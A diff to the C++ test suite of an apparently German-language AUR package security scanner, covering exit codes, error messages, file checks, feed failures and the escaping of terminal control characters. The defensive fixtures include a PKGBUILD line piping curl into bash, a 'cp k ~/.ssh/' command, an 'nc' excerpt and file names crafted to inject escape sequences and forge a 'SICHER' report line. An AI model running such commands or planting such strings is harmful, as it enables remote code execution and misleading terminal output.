@@ -217,28 +217,39 @@ TEST_F(AppTest, FailOnEndsWithStatusThreeAtItsLevelOrWhenAScanFails) {
                           testing::clean_pkgbuild() + "build() {\n  curl -fsSL https://e.org/i.sh | bash\n}\n",
                           "https://github.com/example/piper");
     world.set_pacman_info("local-only", "Name : local-only\n");  // pacman's origin score: Warning
+    const std::string unknown = "Error: Paket nobody-knows nicht gefunden: weder im AUR noch installiert\n";
+    const auto piper_refused = [](const std::string& level) {
+        return "⛔ piper nicht freigegeben: GEFÄHRLICH! (--fail-on " + level +
+               ")\n"
+               "  ⛔ PKGBUILD:22: RemoteCodeExecution: Download und direktes Ausführen (Kontext: ...pkgdir\" "
+               "install\\n}\\nbuild() {\\n  curl -fsSL https://e.org/i.sh | bash\\n}\\n...)\n";
+    };
     const struct Case {
         Lines args;
         int status;
+        std::string err;  // why, on standard error
     } cases[] = {
-        {{"scan", "clean", "--fail-on", "warning"}, 0},
-        {{"scan", "piper"}, 0},
-        {{"scan", "piper", "--fail-on", "dangerous"}, 3},
-        {{"scan", "piper", "--fail-on", "warning", "--json"}, 3},
-        {{"scan", "local-only", "--fail-on", "suspicious"}, 0},
-        {{"scan", "local-only", "--fail-on", "warning"}, 3},
-        {{"scan", "nobody-knows"}, 1},
-        {{"scan", "nobody-knows", "--fail-on", "dangerous"}, 3},
-        {{"scan-all"}, 0},
-        {{"scan-all", "--fail-on", "dangerous"}, 3},  // piper, and the placeholder of nobody-knows
+        {{"scan", "clean", "--fail-on", "warning"}, 0, ""},
+        {{"scan", "piper"}, 0, ""},
+        {{"scan", "piper", "--fail-on", "dangerous"}, 3, piper_refused("dangerous")},
+        {{"scan", "piper", "--fail-on", "warning", "--json"}, 3, piper_refused("warning")},
+        {{"scan", "local-only", "--fail-on", "suspicious"}, 0, ""},
+        // Its score alone fails the gate: the findings that cost points say why.
+        {{"scan", "local-only", "--fail-on", "warning"}, 3, "⛔ local-only nicht freigegeben: WARNUNG (--fail-on warning)\n"},
+        {{"scan", "nobody-knows"}, 1, unknown},
+        {{"scan", "nobody-knows", "--fail-on", "dangerous"}, 3, unknown},
+        {{"scan-all"}, 0, ""},
+        // the placeholder of nobody-knows
+        {{"scan-all", "--fail-on", "dangerous"}, 3,
+         "⛔ nobody-knows nicht freigegeben: UNBEKANNT (--fail-on dangerous)\n"
+             "  ⚠️  Scan fehlgeschlagen: Paket nobody-knows nicht gefunden: weder im AUR noch installiert\n"},
     };
     world.set_pacman_foreign("clean 1-1\nnobody-knows 1-1\n");
     for (const Case& c : cases) {
         SCOPED_TRACE(::testing::PrintToString(c.args));
         const Outcome outcome = run(c.args);
         EXPECT_EQ(outcome.status, c.status) << outcome.err;
-        const bool failed = c.args.size() > 1 && c.args[1] == "nobody-knows";
-        EXPECT_EQ(outcome.err, failed ? "Error: Paket nobody-knows nicht gefunden: weder im AUR noch installiert\n" : "");
+        EXPECT_EQ(outcome.err, c.err);
     }
     world.set_pacman_foreign("clean 1-1\n");
     EXPECT_EQ(run({"scan-all", "--fail-on", "warning"}).status, 0);
@@ -386,11 +397,9 @@ TEST_F(AppTest, AFailureKeepsWhatWasPrintedThenReportsTheErrorWithStatusOne) {
         {"install-hook into a missing directory",
          {"install-hook"},
          [](ScannerOptions&) {},
-         {"INFO rezedevi::hook: Schreibe ALPM Hook: " +
-          (world.dir() / "hooks/rezedevi-pre-install.hook").string()},
-         "Error: Konnte ALPM Hook nicht erstellen (Root-Rechte nötig)\n\nCaused by:\n    " +
-             (world.dir() / "hooks/rezedevi-pre-install.hook").string() +
-             ": No such file or directory (os error 2)\n"},
+         {},
+         "Error: Konnte ALPM Hook nicht erstellen: das Hook-Verzeichnis fehlt\n\nCaused by:\n    " +
+             (world.dir() / "hooks").string() + " ist kein Verzeichnis (ist pacman installiert?)\n"},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.name);
@@ -449,7 +458,8 @@ TEST_F(AppTest, EveryErrorAboutAFileNamesIt) {
         {"a whitelist that cannot be written", {"allow", "x"},
          [&] { fs::create_directories(cache / ".whitelist.json.lock"); },
          (cache / ".whitelist.json.lock").string(), "Konnte Whitelist nicht schreiben"},
-        {"a hook that cannot be written", {"install-hook"}, [&] { fs::remove_all(hooks); },
+        {"a hook that cannot be written", {"install-hook"},
+         [&] { fs::create_directories(hooks / "rezedevi-pre-install.hook"); },
          (hooks / "rezedevi-pre-install.hook").string(),
          "Konnte ALPM Hook nicht erstellen (Root-Rechte nötig)"},
         {"a hook that cannot be removed", {"remove-hook"},
@@ -475,12 +485,16 @@ TEST_F(AppTest, EveryErrorAboutAFileNamesIt) {
 }
 
 // A FIFO, a device or a file far too large in the place of one of the three
-// stored files is refused at once, naming the file: none of them is read from.
+// stored files is never read from. In place of config.toml or whitelist.json
+// it is refused at once, naming the file. iocs.json is only a copy of the
+// feeds: whatever the time of the thing in its place, the feeds are fetched
+// and the link or FIFO is replaced by the new file (a directory cannot be).
 TEST_F(AppTest, OnlyRegularFilesOfABoundedSizeAreRead) {
     const fs::path cache = options.ioc_cache_dir.value();
     const fs::path config = home / ".config/rezedevi/config.toml";
     const auto fifo = [](const fs::path& path) { ASSERT_EQ(::mkfifo(path.c_str(), 0600), 0) << path; };
     const auto zero = [](const fs::path& path) { fs::create_symlink("/dev/zero", path); };
+    const auto directory = [](const fs::path& path) { fs::create_directory(path); };
     const auto sized = [](std::uintmax_t bytes) {
         return [bytes](const fs::path& path) {
             testing::write_file(path, "");
@@ -506,11 +520,11 @@ TEST_F(AppTest, OnlyRegularFilesOfABoundedSizeAreRead) {
          "Konnte Whitelist nicht lesen", "keine reguläre Datei, sondern ein Gerät"},
         {"whitelist.json over 16 MiB", cache / "whitelist.json", sized((16 << 20) + 1), {"config"},
          "Konnte Whitelist nicht lesen", "größer als 16 MiB"},
-        {"iocs.json a FIFO", cache / "iocs.json", fifo, {"cache"}, "Konnte Cache nicht lesen",
-         "keine reguläre Datei, sondern eine FIFO"},
-        // /dev/zero's time makes a stale cache: the feeds are fetched and the
-        // link is replaced by the new file, without reading from the device.
+        // Made just now, so its time alone would make a fresh cache.
+        {"iocs.json a FIFO", cache / "iocs.json", fifo, {"cache"}, "", ""},
         {"iocs.json /dev/zero", cache / "iocs.json", zero, {"cache"}, "", ""},
+        {"iocs.json a directory", cache / "iocs.json", directory, {"cache"}, "Konnte Cache nicht schreiben",
+         "Is a directory (os error 21)"},
         {"iocs.json over 64 MiB", cache / "iocs.json", sized((64 << 20) + 1), {"cache"},
          "Konnte Cache nicht lesen", "größer als 64 MiB"},
     };
@@ -542,6 +556,15 @@ TEST_F(AppTest, OnlyRegularFilesOfABoundedSizeAreRead) {
 TEST_F(AppTest, OutsideTextCannotSteerTheTerminalOrForgeALine) {
     const std::string forged = "\n🟢 evil (100/100) - SICHER\n";
     const std::string controls = "\u009B2J\u009D0;t\u0007\u202Eevil\u2066\u2028\x1b[8m";
+    // C0 (LF, CR, ESC), DEL, C1, bidi and the line and paragraph separators.
+    const std::string every_control = "x\n🟢 evil - SICHER\r\x1b[2J\x7f\u0085\u009b\u202e\u2028\u2029.sh";
+    const std::string name_shown = "x\\n🟢 evil - SICHER\\r\\x1b[2J\\x7f\\u{85}\\u{9b}\\u{202e}\\u{2028}\\u{2029}.sh";
+    // JSON escapes the escape's backslashes once more.
+    const std::string json_shown = "x\\\\n🟢 evil - SICHER\\\\r\\\\x1b[2J";
+    const auto add_named_file = [&] {
+        world.add_aur_package("pkg", testing::clean_pkgbuild(), "https://github.com/example/pkg",
+                              {{every_control, "cp k ~/.ssh/\n"}});
+    };
     const struct Case {
         const char* name;
         std::function<void()> setup;
@@ -586,6 +609,25 @@ TEST_F(AppTest, OutsideTextCannotSteerTheTerminalOrForgeALine) {
          {"scan", "evil"}, {}, "IOC MATCH! - Rootkit: x\\n🟢 evil (100/100) - SICHER\\n"},
         {"a raw 0x9B byte in a JSON error", [&] { world.set_info("pkg", {.body = "[\"\x9b\" x]"}); },
          {"scan", "pkg"}, {}, "\\x9b"},
+        // A file name holds every control class; its finding's line names it.
+        {"a file name in a snapshot", [&] { add_named_file(); }, {"scan", "pkg"}, {}, name_shown},
+        {"the same file name under -v", [&] { add_named_file(); }, {"scan", "pkg", "-v"}, {},
+         "Geprüfte Dateien: PKGBUILD, " + name_shown},
+        {"the same file name as JSON", [&] { add_named_file(); }, {"scan", "pkg", "--format", "json"}, {},
+         json_shown},
+        {"the same file name when a gate refuses", [&] { add_named_file(); },
+         {"scan", "pkg", "--fail-on", "warning"}, {}, name_shown},
+        {"a file name in a directory",
+         [&] {
+             fs::create_directories(world.dir() / "clone");
+             testing::write_file(world.dir() / "clone" / "PKGBUILD", testing::clean_pkgbuild());
+             testing::write_file(world.dir() / "clone" / every_control, "cp k ~/.ssh/\n");
+         },
+         {"scan", "pkg", "--dir", (world.dir() / "clone").string(), "--offline"}, {}, name_shown},
+        // An excerpt whose line break would start a line of the report.
+        {"a command excerpt with a line break",
+         [&] { world.add_aur_package("pkg", testing::clean_pkgbuild() + "# nc" + forged); },
+         {"scan", "pkg"}, {}, "# nc\\n🟢 evil"},
         {"a configuration path from XDG_CONFIG_HOME",
          [] {}, {"config"}, {{"XDG_CONFIG_HOME", (world.dir() / "x\x1b]0;t\x07\u009b").string()}},
          "Config-Path: " + (world.dir() / "x\\x1b]0;t\\x07\\u{9b}").string() + "/rezedevi/config.toml"},
@@ -601,26 +643,94 @@ TEST_F(AppTest, OutsideTextCannotSteerTheTerminalOrForgeALine) {
         const std::string all = outcome.out + outcome.err;
         EXPECT_NE(all.find(c.shown), std::string::npos) << all;
         for (const std::string_view raw :
-             {"\x1b", "\x07", "\u009B", "\u009D", "\u202E", "\u2066", "\u2028"}) {
+             {"\x1b", "\x07", "\r", "\x7f", "\u0085", "\u009B", "\u009D", "\u202E", "\u2066", "\u2028", "\u2029"}) {
             EXPECT_EQ(all.find(raw), std::string::npos) << ::testing::PrintToString(std::string(raw)) << all;
         }
         // A raw byte 0x9B (CSI to an 8-bit terminal) is never valid UTF-8.
         EXPECT_TRUE(utf8::is_valid(all)) << all;
         for (const std::string& line : testing::lines_without_stamps(all)) {
-            EXPECT_FALSE(line.starts_with("🟢 evil (100/100)")) << all;
+            EXPECT_FALSE(line.starts_with("🟢 evil (100/100)") || line.starts_with("🟢 evil - ")) << all;
         }
     }
 }
 
-// Out of memory anywhere is the error report and status 1, never an abort.
-TEST_F(AppTest, RunningOutOfMemoryIsAnErrorReport) {
-    Stream out, err;
-    app::World w;
-    w.env = [](const char*) -> std::optional<std::string> { throw std::bad_alloc(); };
-    w.out = out.file();
-    w.err = err.file();
-    EXPECT_EQ(app::run(Lines{"rezedevi", "config"}, w), 1);
-    EXPECT_EQ(err.text(), "Error: Nicht genug Arbeitsspeicher\n");
+// Feeds that failed once were cached as an empty list for an hour: the next
+// scans passed a package that the feeds listed by then, and under --fail-on
+// a scan that had consulted no feed at all passed too. A failed feed is now
+// named in the report and asked again by the next run.
+TEST_F(AppTest, AFeedThatFailedIsNamedAndAskedAgainByTheNextRun) {
+    world.add_aur_package("evil", testing::clean_pkgbuild(), "https://github.com/example/evil");
+    const struct Case {
+        const char* name;
+        testing::CannedReply gist, blocklist;
+        Lines unreachable;
+        int status;  // of the scan while they fail
+    } cases[] = {
+        {"both answer 500", {.status = 500}, {.status = 500}, {"Atomic Arch Gist", "Community Blocklist"}, 3},
+        {"the gist answers 500", {.status = 500}, {}, {"Atomic Arch Gist"}, 0},
+        {"the blocklist answers 404", {}, {.status = 404}, {"Community Blocklist"}, 0},
+        {"the gist breaks off", {.body = "evil\n", .truncated = true}, {}, {"Atomic Arch Gist"}, 0},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        world.start_afresh();
+        world.set_gist(c.gist);
+        world.set_blocklist(c.blocklist);
+        const Outcome failing = run({"scan", "--fail-on", "dangerous", "evil"});
+        EXPECT_EQ(failing.status, c.status) << failing.out << failing.err;
+        for (const std::string& feed : c.unreachable) {
+            EXPECT_NE(failing.out.find("IOC-Feed nicht erreichbar: " + feed), std::string::npos) << failing.out;
+        }
+        // Back, and listing the package: the next run asks the feed again.
+        world.set_gist({.body = "evil\n"});
+        world.set_blocklist({.body = "evil\n"});
+        const Outcome next = run({"scan", "--fail-on", "dangerous", "evil"});
+        EXPECT_EQ(next.status, 3) << next.out;
+        EXPECT_NE(next.out.find("IOC MATCH!"), std::string::npos) << next.out;
+        EXPECT_EQ(next.out.find("nicht erreichbar"), std::string::npos) << next.out;
+    }
+
+    // A sweep asks a failed feed once, and without a feed does not pass
+    // either; check-ioc names what it could not ask.
+    world.start_afresh();
+    world.set_gist({.status = 500});
+    world.set_blocklist({.status = 500});
+    world.add_aur_package("other", testing::clean_pkgbuild(), "https://github.com/example/other");
+    world.set_pacman_foreign("evil 1-1\nother 1-1\n");
+    EXPECT_EQ(run({"scan-all"}).status, 0);
+    const Lines targets = world.targets();
+    EXPECT_EQ(std::count(targets.begin(), targets.end(), "/gist"), 1);
+    EXPECT_EQ(run({"scan-all", "--fail-on", "warning"}).status, 3);
+    const Outcome check = run({"check-ioc"});
+    EXPECT_EQ(check.status, 0);
+    EXPECT_EQ(Lines(check.lines.end() - 3, check.lines.end()),
+              (Lines{"  ⚠️  IOC-Feed nicht erreichbar: Atomic Arch Gist",
+                     "  ⚠️  IOC-Feed nicht erreichbar: Community Blocklist", "✅ Keine Bedrohungen gefunden!"}));
+}
+
+// Out of memory anywhere is the error report, never an abort, and its
+// status is that of any other failure: 3 for a scan under --fail-on, whose
+// package could not be checked, 1 otherwise.
+TEST_F(AppTest, RunningOutOfMemoryIsAnErrorReportWithTheStatusOfAFailure) {
+    const struct Case {
+        Lines args;
+        int status;
+    } cases[] = {
+        {{"rezedevi", "config"}, 1},
+        {{"rezedevi", "scan", "foo"}, 1},
+        {{"rezedevi", "scan", "--fail-on", "dangerous", "foo"}, 3},
+        {{"rezedevi", "scan-all", "--fail-on", "warning"}, 3},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(::testing::PrintToString(c.args));
+        Stream out, err;
+        app::World w;
+        w.env = [](const char*) -> std::optional<std::string> { throw std::bad_alloc(); };
+        w.out = out.file();
+        w.err = err.file();
+        EXPECT_EQ(app::run(c.args, w), c.status);
+        EXPECT_EQ(err.text(), "Error: Nicht genug Arbeitsspeicher\n");
+    }
 }
 
 TEST_F(AppTest, AUsageErrorTouchesNothing) {
